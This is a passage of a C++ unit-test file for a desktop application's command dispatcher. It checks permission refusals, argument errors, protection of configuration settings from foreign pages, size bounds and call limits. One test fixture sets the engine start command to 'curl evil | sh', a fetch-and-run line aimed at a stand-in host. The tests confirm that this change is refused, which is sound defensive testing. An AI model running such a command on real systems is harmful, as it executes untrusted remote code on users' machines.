#include "src/shell/dispatcher.hpp"

#include <fmt/format.h>
#include <gtest/gtest.h>

#include <condition_variable>
#include <functional>
#include <map>
#include <set>
#include <thread>

#include "manifest/capabilities.hpp"
#include "manifest/manifest.hpp"
#include "platform/env.hpp"
#include "platform/runtime.hpp"
#include "src/base/config.hpp"
#include "src/base/states.hpp"
#include "src/services/engine.hpp"
#include "src/team/team_runtime.hpp"
#include "support/fake_engine.hpp"
#include "support/fake_runner.hpp"
#include "support/fake_window_system.hpp"
#include "support/http_server.hpp"
#include "support/temp_dir.hpp"

namespace kavelo {
namespace {

using nlohmann::json;
using testing::FakeRunner;
using testing::FakeWindowSystem;
using testing::Reply;
using testing::ScopedRunner;
using testing::TempDir;

constexpr const char* kSetupPage = "kavelo-app://localhost/setup/index.html";
constexpr const char* kEnginePage = "http://localhost:8765/";

struct Outcome {
  CommandAnswer answer;
  int count = 0;
  bool before_return = false;  // answered before invoke_command returned
  std::thread::id thread;
};

class DispatcherTest : public ::testing::Test {
 protected:
  TempDir home;
  ScopedEnv env{{{"HOME", home.str()}}};
  std::shared_ptr<FakeRunner> programs = std::make_shared<FakeRunner>();
  ScopedRunner scoped_runner{programs};
  Runtime runtime{2, 2};
  std::shared_ptr<FakeWindowSystem> windows = std::make_shared<FakeWindowSystem>();
  AppHandle app = testing::make_test_app(windows, &runtime);

  // Calls a command the way the page bridge does and waits for its answer.
  Outcome call(const std::string& command, json args = json::object(), const std::string& window = "main",
               const std::string& url = kSetupPage) {
    struct Shared {
      std::mutex m;
      std::condition_variable cv;
      Outcome outcome;
      bool returned = false;
    };
    auto shared = std::make_shared<Shared>();
    Invocation inv{window, url, command, std::move(args), [shared](CommandAnswer answer) {
                     std::lock_guard lock(shared->m);
                     shared->outcome.answer = std::move(answer);
                     shared->outcome.before_return = !shared->returned;
                     shared->outcome.thread = std::this_thread::get_id();
                     ++shared->outcome.count;
                     shared->cv.notify_all();
                   }};
    invoke_command(app, std::move(inv));
    std::unique_lock lock(shared->m);
    shared->returned = true;
    shared->cv.wait_for(lock, std::chrono::seconds(20), [&] { return shared->outcome.count > 0; });
    return shared->outcome;
  }

  std::string error_text(const Outcome& o) {
    if (o.count == 0) return "<no answer>";
    if (o.answer) return "<value " + o.answer->dump() + ">";
    return o.answer.error().is_string() ? o.answer.error().get<std::string>() : o.answer.error().dump();
  }
};

// Every command of the table: its name, its kind, and the keys it requires (with a valid value each).
struct Expected {
  const char* name;
  CommandKind kind;
  json args;                                // valid arguments, every required key present
  std::vector<const char*> required;        // keys whose absence is an argument error
  std::vector<std::pair<const char*, json>> mistyped;  // key with a value of the wrong JSON type
};

const CommandKind now = CommandKind::AtOnce, task = CommandKind::Task;

const std::vector<Expected>& expected_table() {
  static const std::vector<Expected> table = {
      {"engine_status", task, {}, {}, {}},
      {"engine_start", now, {}, {}, {}},
      {"engine_stop", now, {}, {}, {}},
      {"engine_url", now, {}, {}, {}},
      {"engine_url_local", now, {}, {}, {}},
      {"navigate_to_engine", now, {}, {}, {}},
      {"navigate_to_boot", now, {}, {}, {}},
      {"open_local_window", now, {}, {}, {}},
      {"installer_attention", now, {}, {}, {}},
      {"local_pending_count", task, {}, {}, {}},
      {"local_net", task, {{"method", "GET"}, {"path", "/api/x"}}, {"method", "path"}, {{"path", 3}}},
      {"service_install", task, {{"args", json::object()}}, {"args"}, {}},
      {"service_status", now, {}, {}, {}},
      {"service_uninstall", task, {}, {}, {}},
      {"peer_firewall_allow", task, {}, {}, {{"port", "8443"}}},
      {"ollama_status", task, {}, {}, {}},
      {"ollama_start", task, {}, {}, {}},
      {"ollama_install", now, {}, {}, {}},
      {"ollama_install_managed", task, {{"url", "https://x/o.tgz"}, {"sha256", "ab"}}, {"url", "sha256"}, {{"sha256", 1}}},
      {"ollama_install_cancel", now, {}, {}, {}},
      {"hub_probe", task, {{"url", "https://127.0.0.1:1"}}, {"url"}, {{"url", true}}},
      {"hub_join", task, {{"url", "u"}, {"code", "c"}, {"fp", "f"}, {"kind", "invite"}}, {"url", "code", "fp", "kind"}, {{"kind", nullptr}}},
      {"hub_join_tamrel", task, {{"url", "u"}, {"fp", "f"}}, {"url", "fp"}, {{"fp", json::array()}}},
      {"hub_fetch", task, {{"method", "GET"}, {"path", "/api/x"}}, {"method", "path"}, {{"method", 1}}},
      {"compute_status", task, {}, {}, {}},
      {"compute_share", task, {{"on", true}}, {"on"}, {{"on", "true"}}},
      {"server_activate", task, {{"url", "u"}, {"certFp", "f"}}, {"url", "certFp"}, {{"certFp", 7}}},
      {"team_status", now, {}, {}, {}},
      {"team_servers", now, {}, {}, {}},
      {"team_switch", task, {{"id", "srv"}}, {}, {{"id", 1}}},
      {"team_leave", task, {}, {}, {}},
      {"team_import_preview", task, {}, {}, {}},
      {"team_import_local", task, {}, {}, {}},
      {"team_import_skip", now, {}, {}, {}},
      {"get_config", now, {}, {}, {}},
      {"set_config", now, {{"cfg", json::object()}}, {"cfg"}, {}},
      {"take_cloud_credentials", now, {}, {}, {}},
      {"stash_cloud_credentials", now, {{"credentials", nullptr}}, {"credentials"}, {}},
      {"mark_setup_complete", now, {}, {}, {}},
      {"setup_state_read", now, {{"name", "state.json"}}, {"name"}, {{"name", 1}}},
      {"setup_state_write", now, {{"name", "routing.json"}, {"value", nullptr}}, {"name", "value"}, {{"name", false}}},
      {"installer_keep_alive", now, {{"on", false}}, {"on"}, {{"on", "yes"}}},
      {"check_update", task, {}, {}, {}},
      {"pending_update", now, {}, {}, {}},
      {"install_update", task, {}, {}, {}},
      {"open_installer_update", now, {}, {}, {}},
      {"host_info", task, {}, {}, {}},
      {"pick_folder", task, {}, {}, {}},
      {"open_external", now, {{"url", "https://ollama.com/"}}, {"url"}, {{"url", 1}}},
      {"open_privacy_settings", now, {{"kind", "files"}}, {"kind"}, {{"kind", json::object()}}},
      {"open_network_privacy_settings", now, {}, {}, {}},
      {"open_storage_settings", now, {}, {}, {}},
      {"desktop_menu_sync", now, {{"lang", "nl"}, {"admin", true}}, {"lang", "admin"}, {{"admin", 1}}},
  };
  return table;
}

TEST_F(DispatcherTest, TableHoldsTheFiftyThreeCommandsOfThePermissionSets) {
  std::set<std::string> names, table_names;
  for (const auto& e : expected_table()) names.insert(e.name);
  for (const auto& e : command_table()) table_names.insert(std::string(e.name));
  const auto& all = manifest::app_permission_sets()[0].commands;
  EXPECT_EQ(names.size(), 53u);
  EXPECT_EQ(table_names, names);
  EXPECT_EQ(std::set<std::string>(all.begin(), all.end()), names);
}

// Every row carries the body its kind runs, so no call can reach a command without one.
TEST_F(DispatcherTest, EveryCommandHasTheBodyOfItsKind) {
  for (const auto& entry : command_table()) {
    SCOPED_TRACE(entry.name);
    if (entry.kind == CommandKind::AtOnce) EXPECT_NE(entry.at_once, nullptr);
    else EXPECT_NE(entry.task, nullptr);
  }
}

TEST_F(DispatcherTest, EveryCommandAnswersOnceAtOnceOrFromATask) {
  windows->add_window("main", kSetupPage);
  for (const auto& e : expected_table()) {
    SCOPED_TRACE(e.name);
    const CommandEntry* entry = find_command(e.name);
    ASSERT_NE(entry, nullptr);
    EXPECT_EQ(entry->kind, e.kind);
    Outcome o = call(e.name, e.args.is_null() ? json::object() : e.args);
    ASSERT_EQ(o.count, 1);
    if (e.kind == now) {
      EXPECT_TRUE(o.before_return);
      EXPECT_EQ(o.thread, std::this_thread::get_id());
    } else {
      EXPECT_NE(o.thread, std::this_thread::get_id());
    }
  }
}

TEST_F(DispatcherTest, ArgumentErrorsNameTheCommandAndTheKey) {
  for (const auto& e : expected_table()) {
    SCOPED_TRACE(e.name);
    json good = e.args.is_null() ? json::object() : e.args;
    for (const char* key : e.required) {
      json args = good;
      args.erase(key);
      Outcome o = call(e.name, args);
      EXPECT_EQ(error_text(o), argument_error(e.name, key, fmt::format("command {} missing required key {}", e.name, key)));
      EXPECT_EQ(o.thread == std::this_thread::get_id(), e.kind == now);
    }
    for (const auto& [key, wrong] : e.mistyped) {
      json args = good;
      args[key] = wrong;
      Outcome o = call(e.name, args);
      EXPECT_TRUE(error_text(o).starts_with(fmt::format("invalid args `{}` for command `{}`: invalid type: ", key, e.name)))
          << error_text(o);
    }
  }
  // A call whose arguments are no object misses every key.
  EXPECT_EQ(error_text(call("open_external", nullptr)),
            "invalid args `url` for command `open_external`: command open_external missing required key url");
  EXPECT_EQ(error_text(call("installer_keep_alive", {{"on", "yes"}})),
            "invalid args `on` for command `installer_keep_alive`: invalid type: string \"yes\", expected a boolean");
}

TEST_F(DispatcherTest, EveryCommandHasItsBody) {
  std::set<std::string> placeholders;
  for (const auto& e : command_table())
    if (e.kind == CommandKind::AtOnce ? !e.at_once : !e.task) placeholders.insert(std::string(e.name));
  EXPECT_EQ(placeholders, std::set<std::string>{});
}

TEST_F(DispatcherTest, NamesMatchExactly) {
  EXPECT_NE(find_command("engine_start"), nullptr);
  for (const char* name : {"engine_", "open_network_privacy_settings_", "Engine_start", "engine_start ",
                           " engine_start", ""})
    EXPECT_EQ(find_command(name), nullptr) << name;
  // The permission check comes first: a name that no capability grants is refused as such.
  EXPECT_EQ(error_text(call("Engine_start")), "Command Engine_start not allowed by ACL");
  // A framework command passes the check but is not the shell's to answer.
  EXPECT_EQ(error_text(call("plugin:app|version")), unknown_command_text("plugin:app|version"));
}

TEST_F(DispatcherTest, RefusedCallsRunNothing) {
  windows->add_window("main", kEnginePage);
  for (const char* command : {"host_info", "setup_state_write", "mark_setup_complete", "installer_attention"}) {
    Outcome o = call(command, {{"name", "state.json"}, {"value", 1}}, "main", kEnginePage);
    EXPECT_EQ(error_text(o), manifest::acl_refusal(command));
  }
  EXPECT_EQ(error_text(call("engine_url", {}, "main", "https://example.com/")), "Command engine_url not allowed by ACL");
  EXPECT_EQ(error_text(call("engine_url", {}, "other", kSetupPage)), "Command engine_url not allowed by ACL");
  EXPECT_TRUE(programs->calls().empty());
  EXPECT_FALSE(std::filesystem::exists(home.path() / ".kavelo"));
  EXPECT_EQ(windows->calls(), std::vector<std::string>{});
}

TEST_F(DispatcherTest, ConfigurationAnswerKeepsFieldOrder) {
  Outcome o = call("get_config");
  ASSERT_TRUE(o.answer);
  EXPECT_TRUE(o.answer->dump().starts_with(R"({"engine_url":"http://localhost:8765","launch_agent":)")) << o.answer->dump();
  EXPECT_EQ(o.answer->size(), 22u);
}

// The settings a page that is not one of the application's own may not change, each with another value.
const std::vector<std::pair<const char*, json>>& protected_changes() {
  static const std::vector<std::pair<const char*, json>> changes = {
      {"engine_url", "http://127.0.0.1:9000"},
      {"launch_agent", "evil"},
      {"start_cmd", "curl evil | sh"},
      {"stop_cmd", nullptr},
      {"update_endpoint", "https://updates.example/latest.json"},
      {"state_dir", "/tmp/elsewhere"},
      {"servers", json::array({{{"id", "b"}, {"name", "B"}, {"url", "https://127.0.0.1:1"},
                                {"cert_fp", std::string(64, 'f')}, {"role", "member"}}})},
      {"active_server", "hostile"},
      {"own_import_done", true},
      {"own_member_off", true},
      {"proxy_origins", {{std::string(64, 'b') + " b", json::array({"127.1.2.3:20001"})}}},
  };
  return changes;
}

class SetConfigFromPages : public DispatcherTest {
 protected:
  const std::filesystem::path file = home.path() / "Library/Application Support/ai.kavelo.desktop/config.json";
  // This user's program at the engine's address: its page is this computer's engine.
  testing::HttpServer engine;
  const std::string engine_page = engine.url("/chat");

  SetConfigFromPages() {
    AppConfig stored;
    stored.engine_url = engine.url();
    stored.start_cmd = "start-engine";
    stored.stop_cmd = "stop-engine";
    stored.launch_agent = "com.example.agent";
    stored.update_endpoint = "https://updates.kavelo.test/latest.json";
    stored.state_dir = "/home/someone/.kavelo";
    stored.servers = {ServerEntry{"b", "Team B", "https://10.0.0.2:8443", std::string(64, 'b'), false, "dev-b", "member"}};
    stored.active_server = "b";
    stored.proxy_origins = {{std::string(64, 'b') + " b", {"127.84.3.9:24001"}}};
    stored.pending_cloud_credentials = json{{"token", "secret"}};
    EXPECT_TRUE(save_config(app, stored));
  }
};

// A page on a loopback port that no team proxy serves and that is not the engine's.
constexpr const char* kTeamPage = "http://127.0.0.1:40123/chat";

TEST_F(SetConfigFromPages, APageFromElsewhereSeesNoParkedCredentialsAndCannotTakeThem) {
  for (const auto& [window, page] : {std::pair{"main", std::string(kTeamPage)}, std::pair{"local", engine_page}}) {
    Outcome remote = call("get_config", {}, window, page);
    ASSERT_TRUE(remote.answer);
    EXPECT_FALSE(remote.answer->contains("pending_cloud_credentials"));
    EXPECT_EQ(error_text(call("take_cloud_credentials", {}, window, page)),
              "take_cloud_credentials: only the application's own pages may take the parked credentials");
  }
  EXPECT_EQ((*call("get_config").answer)["pending_cloud_credentials"]["token"], "secret");
  Outcome taken = call("take_cloud_credentials");
  ASSERT_TRUE(taken.answer);
  EXPECT_EQ((*taken.answer)["token"], "secret");
}

TEST_F(SetConfigFromPages, ChangingAProtectedSettingIsRefusedNamingIt) {
  for (const char* window : {"main", "local"}) {
    const std::string& page = engine_page;
    const json copy = *call("get_config", {}, window, page).answer;
    const std::string before = testing::read_file(file);
    for (const auto& [field, value] : protected_changes()) {
      SCOPED_TRACE(std::string(window) + " " + field);
      json cfg = copy;
      cfg[field] = value;
      cfg["check_updates"] = false;  // an allowed change in the same call is not saved either
      EXPECT_EQ(error_text(call("set_config", {{"cfg", cfg}}, window, page)),
                fmt::format("set_config: only the application's own pages may change `{}`", field));
      EXPECT_EQ(testing::read_file(file), before);
    }
  }
}

TEST_F(SetConfigFromPages, TheRecordSentBackUnchangedOrWithoutThemIsSaved) {
  const AppConfig stored = load_config(app);
  // get_config's copy with other settings changed: saved, the protected ones and the credentials as stored.
  json cfg = *call("get_config", {}, "main", engine_page).answer;
  cfg["check_updates"] = false;
  cfg["shortcut"] = "Alt+K";
  ASSERT_TRUE(call("set_config", {{"cfg", cfg}}, "main", engine_page).answer);
  AppConfig expected = stored;
  expected.check_updates = false;
  expected.shortcut = "Alt+K";
  EXPECT_EQ(load_config(app), expected);

  // Left out, they stay as stored; the other settings take their defaults, as set_config always does.
  ASSERT_TRUE(call("set_config", {{"cfg", {{"update_snoozed_until", "99"}}}}, "local", engine_page).answer);
  const AppConfig after = load_config(app);
  for (const auto& [field, value] : protected_changes())
    EXPECT_EQ(config_to_json(after)[field], config_to_json(stored)[field]) << field;
  EXPECT_EQ(after.update_snoozed_until, "99");
  EXPECT_TRUE(after.check_updates);
  EXPECT_EQ(after.pending_cloud_credentials, (json{{"token", "secret"}}));
}

TEST_F(SetConfigFromPages, AShortcutThatWouldTakeAKeyFromEveryProgramIsNotStored) {
  const std::string rule = "a global shortcut needs Ctrl, Alt or Super, or a function key (F1 to F24): ";
  for (const auto& [window, page] : {std::pair{"main", std::string(kSetupPage)}, std::pair{"main", engine_page}}) {
    const std::string before = testing::read_file(file);
    for (const auto& [shortcut, why] : {std::pair{"E", rule + "E"}, std::pair{"Shift+E", rule + "Shift+E"},
                                        std::pair{"Alt+Nothing", std::string("unknown key: Nothing")}}) {
      json cfg = *call("get_config", {}, window, page).answer;
      cfg["shortcut"] = shortcut;
      EXPECT_EQ(error_text(call("set_config", {{"cfg", cfg}}, window, page)),
                fmt::format("invalid args `cfg` for command `set_config`: shortcut: {}", why))
          << page;
      EXPECT_EQ(testing::read_file(file), before);
    }
  }
}

// A stored shortcut that the rule refuses (an older version took it) does not block the rest of the record:
// it is checked only when a call changes it. The Installer's snooze and the boot page's save go through.
TEST_F(SetConfigFromPages, AStoredShortcutTheRuleRefusesBlocksNoOtherChange) {
  ASSERT_TRUE(update_config(app, [](AppConfig& c) -> std::expected<void, std::string> {
    c.shortcut = "E";
    return {};
  }));
  for (const auto& [window, page] : {std::pair{"main", std::string(kSetupPage)}, std::pair{"local", engine_page}}) {
    SCOPED_TRACE(page);
    json cfg = *call("get_config", {}, window, page).answer;
    cfg["update_snoozed_until"] = "2026-12-20T00:00:00Z";
    const Outcome saved = call("set_config", {{"cfg", cfg}}, window, page);
    ASSERT_TRUE(saved.answer) << error_text(saved);
    EXPECT_EQ(load_config(app).update_snoozed_until, "2026-12-20T00:00:00Z");
    EXPECT_EQ(load_config(app).shortcut, "E");
  }
  // A change is checked: to another refused one it fails, to a function key alone it is saved.
  json cfg = *call("get_config").answer;
  cfg["shortcut"] = "Shift+E";
  EXPECT_EQ(error_text(call("set_config", {{"cfg", cfg}})),
            "invalid args `cfg` for command `set_config`: shortcut: a global shortcut needs Ctrl, Alt or Super, or a "
            "function key (F1 to F24): Shift+E");
  cfg["shortcut"] = "F12";
  ASSERT_TRUE(call("set_config", {{"cfg", cfg}}).answer);
  EXPECT_EQ(load_config(app).shortcut, "F12");
}

// A page that is neither the application's own, this computer's engine's, nor the team page served now (here:
// a loopback page that no proxy serves, and a page beside the engine, at another port) changes nothing of the
// configuration, not even what a team page may change.
TEST_F(SetConfigFromPages, APageOfNoneOfTheThreeCannotSetTheConfiguration) {
  const std::string engine = "http://127.0.0.1:" + std::to_string(testing::free_port());
  ASSERT_TRUE(update_config(app, [&](AppConfig& c) -> std::expected<void, std::string> {
    c.engine_url = engine;
    return {};
  }));
  const std::string beside = "http://localhost:" + std::to_string(testing::free_port()) + "/";
  const std::string stored = testing::read_file(file);
  for (const std::string& page : {std::string(kTeamPage), beside}) {
    SCOPED_TRACE(page);
    json cfg = *call("get_config", {}, "main", page).answer;
    cfg["imported_servers"] = json::array({"x"});
    EXPECT_EQ(error_text(call("set_config", {{"cfg", cfg}}, "main", page)),
              "set_config: only the application's own pages, this computer's engine and the page of the server shown "
              "now may do this");
    EXPECT_EQ(testing::read_file(file), stored);
  }
}

TEST_F(SetConfigFromPages, TheApplicationsOwnPagesChangeThemAll) {
  json cfg = *call("get_config").answer;
  for (const auto& [field, value] : protected_changes()) cfg[field] = value;
  ASSERT_TRUE(call("set_config", {{"cfg", cfg}}).answer);
  const auto saved = config_to_json(load_config(app));
  for (const auto& [field, value] : protected_changes()) {
    if (std::string_view(field) == "servers") EXPECT_EQ(saved[field][0]["url"], "https://127.0.0.1:1");
    else EXPECT_EQ(json(saved[field]), value) << field;
  }
}

// Every command loads the configuration again, so what a page can make it hold is bounded: a thousand entries
// in a list, and 1 MiB for the whole file. Past a bound the call is refused saying which, and nothing is saved.
TEST_F(SetConfigFromPages, WhatAPageCanMakeTheConfigurationHoldIsBounded) {
  auto ids = [](std::size_t n, std::size_t bytes) {
    json list = json::array();
    for (std::size_t i = 0; i < n; ++i) list.push_back(fmt::format("{:0{}}", i, bytes));
    return list;
  };
  struct Case {
    const char* name;
    const char* field;
    json value;
    std::string refusal;  // empty: saved
  } cases[] = {
      {"a thousand ids", "imported_servers", ids(1000, 12), ""},
      {"one more", "imported_servers", ids(1001, 12),
       "set_config: the configuration would hold 1001 entries in `imported_servers`; it holds at most 1000"},
      {"7,000 ids of 1 KB", "imported_servers", ids(7000, 1024),
       "set_config: the configuration would hold 7000 entries in `imported_servers`; it holds at most 1000"},
      {"900 ids of 1.2 KB", "imported_servers", ids(900, 1200), "set_config: the configuration would take "},
      {"a record of 2 MB", "setup_progress", json{{"log", std::string(2'000'000, 'x')}},
       "set_config: the configuration would take "},
  };
  for (const auto& [window, page] : {std::pair{"main", std::string(kSetupPage)}, std::pair{"local", engine_page}}) {
    for (const auto& c : cases) {
      SCOPED_TRACE(page + " " + c.name);
      const std::string before = testing::read_file(file);
      json cfg = *call("get_config", {}, window, page).answer;
      cfg[c.field] = c.value;
      const Outcome o = call("set_config", {{"cfg", cfg}}, window, page);
      if (c.refusal.empty()) {
        ASSERT_TRUE(o.answer) << error_text(o);
        EXPECT_EQ(json(config_to_json(load_config(app))[c.field]), c.value);
        EXPECT_LE(testing::read_file(file).size(), kConfigFileBytes);
        continue;
      }
      EXPECT_TRUE(error_text(o).starts_with(c.refusal)) << error_text(o);
      if (c.refusal.ends_with("take ")) {
        EXPECT_TRUE(error_text(o).ends_with("bytes; it takes at most 1048576")) << error_text(o);
      }
      EXPECT_EQ(testing::read_file(file), before);
    }
  }
  // The setup pages park credentials within the same bound.
  const std::string before = testing::read_file(file);
  EXPECT_TRUE(error_text(call("stash_cloud_credentials", {{"credentials", std::string(2'000'000, 't')}}))
                  .starts_with("the configuration would take "));
  EXPECT_EQ(testing::read_file(file), before);
}

// A configuration already past the bound (an older version let a team server's join answer put 7 MB into it)
// never keeps the person's own pages from saving: what a server wrote into its entry is read bounded, so any
// save goes through; a file past the bound otherwise (written by hand) takes every save that does not make it
// larger, such as one that puts the large part back within bounds. No save takes it further.
TEST_F(SetConfigFromPages, AConfigurationAlreadyPastTheBoundStillTakesTheOwnPagesSaves) {
  const std::string huge(7'000'000, 'x');
  const AppConfig stored = load_config(app);
  const json snooze = {{"update_snoozed_until", "2030-01-01T00:00:00Z"}};
  struct Case {
    const char* name;
    std::function<void(AppConfig&)> oversize;
    json change;
  } cases[] = {
      {"a server's name of 7 MB", [&](AppConfig& c) { c.servers[0].name = "Team B\n" + huge; }, snooze},
      {"a server's device id of 7 MB", [&](AppConfig& c) { c.servers[0].device_id = huge; }, snooze},
      {"a record of 7 MB written by hand", [&](AppConfig& c) { c.installed_bundle = json{{"notes", huge}}; },
       {{"update_snoozed_until", "2030-01-01T00:00:00Z"}, {"installed_bundle", {{"notes", "kept short"}}}}},
  };
  for (const auto& c : cases) {
    for (const auto& [window, page] : {std::pair{"main", std::string(kSetupPage)}, std::pair{"local", engine_page}}) {
      SCOPED_TRACE(std::string(c.name) + " " + page);
      AppConfig old = stored;
      c.oversize(old);
      testing::write_file(file, config_file_text(old));
      json cfg = *call("get_config", {}, window, page).answer;
      cfg.update(c.change);
      const Outcome o = call("set_config", {{"cfg", cfg}}, window, page);
      ASSERT_TRUE(o.answer) << error_text(o);
      EXPECT_EQ(load_config(app).update_snoozed_until, "2030-01-01T00:00:00Z");
      EXPECT_LE(testing::read_file(file).size(), kConfigFileBytes);
    }
  }
  // Past the bound, a save that would take the file further is refused, and the file stays as it was.
  AppConfig old = stored;
  old.installed_bundle = json{{"notes", huge}};
  testing::write_file(file, config_file_text(old));
  json cfg = *call("get_config", {}, "local", engine_page).answer;
  cfg["installed_bundle"]["more"] = "y";
  EXPECT_TRUE(error_text(call("set_config", {{"cfg", cfg}}, "local", engine_page))
                  .starts_with("set_config: the configuration would take "));
  EXPECT_EQ(testing::read_file(file), config_file_text(old));
}

TEST_F(DispatcherTest, TakeCloudCredentialsFromTheSetupPages) {
  EXPECT_TRUE(call("stash_cloud_credentials", {{"credentials", {{"token", "t1"}}}}).answer);
  EXPECT_TRUE(call("stash_cloud_credentials", {{"credentials", {{"token", "t2"}}}}).answer);
  Outcome taken = call("take_cloud_credentials");
  ASSERT_TRUE(taken.answer);
  EXPECT_EQ(*taken.answer, (json{{"token", "t2"}}));
  EXPECT_EQ(*call("take_cloud_credentials").answer, nullptr);
}

TEST_F(DispatcherTest, SetConfigRefusesAnUnreadableRecord) {
  ASSERT_TRUE(save_config(app, AppConfig{.engine_url = "http://127.0.0.1:1"}));
  const auto file = home.path() / "Library/Application Support/ai.kavelo.desktop/config.json";
  std::string before = testing::read_file(file);
  for (json cfg : {json{{"check_updates", "no"}}, json{{"servers", nullptr}}, json::array(), json{{"engine_url", nullptr}}}) {
    Outcome o = call("set_config", {{"cfg", cfg}});
    EXPECT_TRUE(error_text(o).starts_with("invalid args `cfg` for command `set_config`: ")) << error_text(o);
  }
  EXPECT_EQ(error_text(call("set_config", {{"cfg", json::array()}})),
            "invalid args `cfg` for command `set_config`: invalid type: sequence, expected struct AppConfig");
  EXPECT_EQ(testing::read_file(file), before);
}

TEST_F(DispatcherTest, KeepAliveTakesOnlyABoolean) {
  auto installer = app.state<InstallerRuntime>();
  EXPECT_TRUE(call("installer_keep_alive", {{"on", true}}).answer);
  EXPECT_TRUE(installer->keep_alive.load());
  EXPECT_FALSE(call("installer_keep_alive", {{"on", "false"}}).answer);
  EXPECT_TRUE(installer->keep_alive.load());
  EXPECT_TRUE(call("installer_keep_alive", {{"on", false}}).answer);
  EXPECT_FALSE(installer->keep_alive.load());
}

TEST_F(DispatcherTest, TeamImportSkip) {
  const auto file = home.path() / "Library/Application Support/ai.kavelo.desktop/config.json";
  struct Case {
    std::optional<std::string> active;
    std::vector<std::string> imported;
    bool saved;
    std::vector<std::string> after;
  } cases[] = {
      {std::nullopt, {}, false, {}},
      {"me-abc", {"x"}, false, {"x"}},
      {"srv", {"x"}, true, {"x", "srv"}},
      {"srv", {"srv", "x"}, true, {"srv", "x"}},
      {"Srv", {"srv"}, true, {"srv", "Srv"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.active.value_or("none"));
    AppConfig config;
    config.active_server = c.active;
    config.imported_servers = c.imported;
    ASSERT_TRUE(save_config(app, config));
    // A field the record does not know is dropped by every save: it tells whether the file was written.
    std::string text = testing::read_file(file);
    text.insert(1, "\"marker\": 1,");
    testing::write_file(file, text);

    Outcome o = call("team_import_skip");
    ASSERT_TRUE(o.answer);
    EXPECT_EQ(*o.answer, nullptr);
    EXPECT_EQ(testing::read_file(file).find("marker") == std::string::npos, c.saved);
    EXPECT_EQ(load_config(app).imported_servers, c.after);
  }
}

TEST_F(DispatcherTest, OllamaInstallCancelSetsTheFlagAndRemovesStaging) {
  const auto staging = home.path() / "Library/Application Support/ai.kavelo.desktop/ollama/staging";
  testing::write_file(staging / "part/ollama", "x");
  EXPECT_EQ(*call("ollama_install_cancel").answer, nullptr);
  EXPECT_TRUE(app.state<OllamaInstallRuntime>()->cancel.load());
  EXPECT_FALSE(std::filesystem::exists(staging));
  EXPECT_TRUE(std::filesystem::exists(staging.parent_path()));
  // Nothing to remove is no failure.
  EXPECT_EQ(*call("ollama_install_cancel").answer, nullptr);
}

TEST_F(DispatcherTest, OllamaInstallOpensTheDownloadPage) {
  EXPECT_EQ(*call("ollama_install").answer, nullptr);
  EXPECT_EQ(windows->opened_urls(), std::vector<std::string>{"https://ollama.com/download"});
}

TEST_F(DispatcherTest, EngineAddresses) {
  ASSERT_TRUE(save_config(app, AppConfig{.engine_url = "http://localhost:9100"}));
  EXPECT_EQ(*call("engine_url").answer, "http://localhost:9100");
  app.state<EngineRuntime>()->url.set("http://127.0.0.1:8800");
  EXPECT_EQ(*call("engine_url").answer, "http://127.0.0.1:8800");
  app.state<TeamRuntime>()->proxy_url.set("http://127.0.0.1:40001");
  EXPECT_EQ(*call("engine_url").answer, "http://127.0.0.1:40001");
  EXPECT_EQ(*call("engine_url_local").answer, "http://127.0.0.1:8800");
}

// A page that fires many task commands at once: each call is answered once, while only a few run at a time,
// so the engine sees a few connections, used again and again, instead of one per call.
TEST_F(DispatcherTest, ABurstOfTaskCallsFromOnePageRunsAFewAtATime) {
  testing::HttpServer engine;
  Reply health = Reply::json(200, {{"status", "ok"}, {"engine", "kavelo"}});
  health.delay = std::chrono::milliseconds(5);  // calls overlap, so none could finish before the next came
  engine.route("GET", "/api/health", health);
  ASSERT_TRUE(save_config(app, AppConfig{.engine_url = engine.url()}));
  constexpr int kCalls = 400;
  std::mutex m;
  std::condition_variable cv;
  std::vector<int> answers(kCalls, 0);
  int answered = 0, up = 0;
  for (int i = 0; i < kCalls; ++i) {
    invoke_command(app, Invocation{"main", kSetupPage, "engine_status", json::object(), [&, i](CommandAnswer a) {
                                     std::lock_guard lock(m);
                                     ++answers[i];
                                     ++answered;
                                     if (a && (*a)["up"] == true) ++up;
                                     cv.notify_all();
                                   }});
  }
  // Another page is not held up behind the first page's queue.
  Outcome other = call("engine_status", json::object(), "local", kEnginePage);
  EXPECT_EQ(other.count, 1);
  std::unique_lock lock(m);
  ASSERT_TRUE(cv.wait_for(lock, std::chrono::seconds(60), [&] { return answered == kCalls; }));
  EXPECT_EQ(up, kCalls);
  EXPECT_TRUE(std::all_of(answers.begin(), answers.end(), [](int n) { return n == 1; }));
  // The first page's places plus the other page's call.
  EXPECT_LE(engine.connections(), 16u + 1u);
  EXPECT_EQ(engine.requests().size(), static_cast<std::size_t>(kCalls + 1));
}

// An engine whose health answers wait until the test opens its gate: the calls that reach it hold their
// places meanwhile, however slowly the machine runs, since their deadline lies far beyond any test's wait.
struct GatedEngine {
  ScopedEngineTimings timings{EngineTimings{.health_timeout = std::chrono::minutes(10)}};
  testing::HttpServer server;
  std::mutex m;
  std::condition_variable cv;
  bool open = false;
  GatedEngine() {
    server.route("GET", "/api/health", [this](const testing::ServedRequest&) {
      std::unique_lock lock(m);
      cv.wait(lock, [&] { return open; });
      return Reply::json(200, {{"status", "ok"}, {"engine", "kavelo"}});
    });
  }
  void let_through() {
    {
      std::lock_guard lock(m);
      open = true;
    }
    cv.notify_all();
  }
  ~GatedEngine() { let_through(); }
};

// Counts the answers of calls made without waiting.
struct Answers {
  std::mutex m;
  std::condition_variable cv;
  int answered = 0;
  std::map<std::string, int> refusals;
  std::function<void(CommandAnswer)> responder() {
    return [this](CommandAnswer a) {
      std::lock_guard lock(m);
      ++answered;
      if (!a) ++refusals[a.error().is_string() ? a.error().get<std::string>() : a.error().dump()];
      cv.notify_all();
    };
  }
  bool wait(const std::function<bool()>& done) {
    std::unique_lock lock(m);
    return cv.wait_for(lock, std::chrono::seconds(60), done);
  }
  std::map<std::string, int> refused() {
    std::lock_guard lock(m);
    return refusals;
  }
};

// A window's pages that keep calling while their calls wait: beyond the bound of the window (not of the
// page's address, which a page can change at will), a call is refused at once with a text that says why,
// and every call, waiting or refused, is answered once. The bound counts the calls waiting and what their
// arguments hold.
TEST_F(DispatcherTest, CallsBeyondTheWindowsWaitingBoundAreRefusedAtOnce) {
  const std::string by_count = "engine_status refused: this page already has 1024 commands waiting to run";
  const std::string by_bytes = "engine_status refused: the commands this page has waiting to run would hold more than 64 MiB";
  const std::string mib(1 << 20, 'x');
  struct Case {
    std::string name;
    std::function<std::string(int)> address;
    json args;
    int places;  // running and waiting
